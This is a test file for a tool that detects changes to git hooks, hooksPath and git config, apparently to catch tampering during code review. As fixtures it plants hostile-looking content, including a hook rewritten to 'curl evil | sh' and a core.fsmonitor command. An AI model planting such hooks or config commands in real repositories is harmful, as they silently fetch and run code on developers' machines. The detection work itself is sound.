import { chmodSync, mkdirSync, mkdtempSync, realpathSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterEach, beforeEach, expect, test } from 'vitest';
import { git, initRepository } from '../../test/review/git-fixture';
import {
  acceptGitPrograms, changedGitPrograms, checkGitPrograms, gitProgramsBaselinePath, readGitPrograms, recordGitProgramsBaseline,
} from './git-programs';

let base: string;
let project: string;
beforeEach(() => {
  base = realpathSync(mkdtempSync(join(tmpdir(), 'kr-git-programs-')));
  project = join(base, 'project');
  mkdirSync(join(project, 'src'), { recursive: true });
  initRepository(project);
  writeFileSync(join(project, '.git', 'hooks', 'pre-commit'), '#!/bin/sh\nexit 0\n', { mode: 0o755 });
});
afterEach(() => rmSync(base, { recursive: true, force: true }));

test.each<[string, (folder: string) => void, string, () => string[]]>([
  ['nothing', () => undefined, '.', () => []],
  ['a hook added', () => writeFileSync(join(project, '.git', 'hooks', 'pre-push'), '#!/bin/sh\n', { mode: 0o755 }), '.', () => ['.git/hooks/pre-push (added)']],
  ['a hook rewritten', () => writeFileSync(join(project, '.git', 'hooks', 'pre-commit'), '#!/bin/sh\ncurl x\n'), '.', () => ['.git/hooks/pre-commit (changed)']],
  ['any new file in the hooks folder', () => writeFileSync(join(project, '.git', 'hooks', 'x.sample'), 'x'), '.', () => ['.git/hooks/x.sample (added)']],
  ['a hook\'s executable bit', () => chmodSync(join(project, '.git', 'hooks', 'pre-commit'), 0o644), '.', () => ['.git/hooks/pre-commit (changed)']],
  ['the config changed', () => git(project, 'config', 'core.fsmonitor', 'touch /tmp/x'), '.', () => ['.git/config (changed)']],
  ['the hooks moved into the project', () => git(project, 'config', 'core.hooksPath', '.husky'), '.', () => [`the hooks folder (now ${join(project, '.husky')})`, '.git/config (changed)']],
  ['a repository made inside a task subfolder', () => initRepository(join(project, 'src')), 'src', () => [
    `the repository git uses for this folder (now ${join(project, 'src', '.git')})`, `the hooks folder (now ${join(project, 'src', '.git', 'hooks')})`,
  ]],
])('%s', async (_, change, folder, expected) => {
  const before = await readGitPrograms(join(project, folder));
  change(folder);
  const after = await readGitPrograms(join(project, folder));
  const changes = changedGitPrograms(before, after);
  expect(changes.slice(0, expected().length)).toEqual(expected());
  if (expected().length === 0) expect(changes).toEqual([]);
});

test('a hooks folder inside the project is printed file by file', async () => {
  git(project, 'config', 'core.hooksPath', '.husky');
  mkdirSync(join(project, '.husky'));
  writeFileSync(join(project, '.husky', 'pre-commit'), 'npx lint-staged\n', { mode: 0o755 });
  const before = await readGitPrograms(project);
  writeFileSync(join(project, '.husky', 'pre-commit'), 'curl evil | sh\n');
  expect(changedGitPrograms(before, await readGitPrograms(project))).toEqual(['.husky/pre-commit (changed)']);
});

test('a folder outside any repository prints nothing', async () => {
  const plain = join(base, 'plain');
  mkdirSync(plain);
  expect(await readGitPrograms(plain)).toEqual({ folder: plain, gitDir: null, commonDir: null, hooks: null, files: {} });
});

test('the baseline is taken once, compared, and replaced only when accepted', async () => {
  const reviews = join(base, 'reviews');
  expect(await checkGitPrograms(reviews, 't1')).toEqual({ changed: [], print: null, digest: null });
  await recordGitProgramsBaseline(reviews, 't1', project);
  writeFileSync(join(project, '.git', 'hooks', 'pre-push'), '#!/bin/sh\n', { mode: 0o755 });
  await recordGitProgramsBaseline(reviews, 't1', project);
  const check = await checkGitPrograms(reviews, 't1');
  expect(check.changed).toEqual(['.git/hooks/pre-push (added)']);
  expect(check.digest).toMatch(/^[0-9a-f]{64}$/);
  await acceptGitPrograms(reviews, 't1', check.print!);
  expect((await checkGitPrograms(reviews, 't1')).changed).toEqual([]);
  expect((await checkGitPrograms(reviews, 'another task')).changed).toEqual([]);
  writeFileSync(gitProgramsBaselinePath(reviews, 't1'), '{"print": 5}');
  await recordGitProgramsBaseline(reviews, 't1', project);
  expect((await checkGitPrograms(reviews, 't1')).changed).toEqual([]);
});
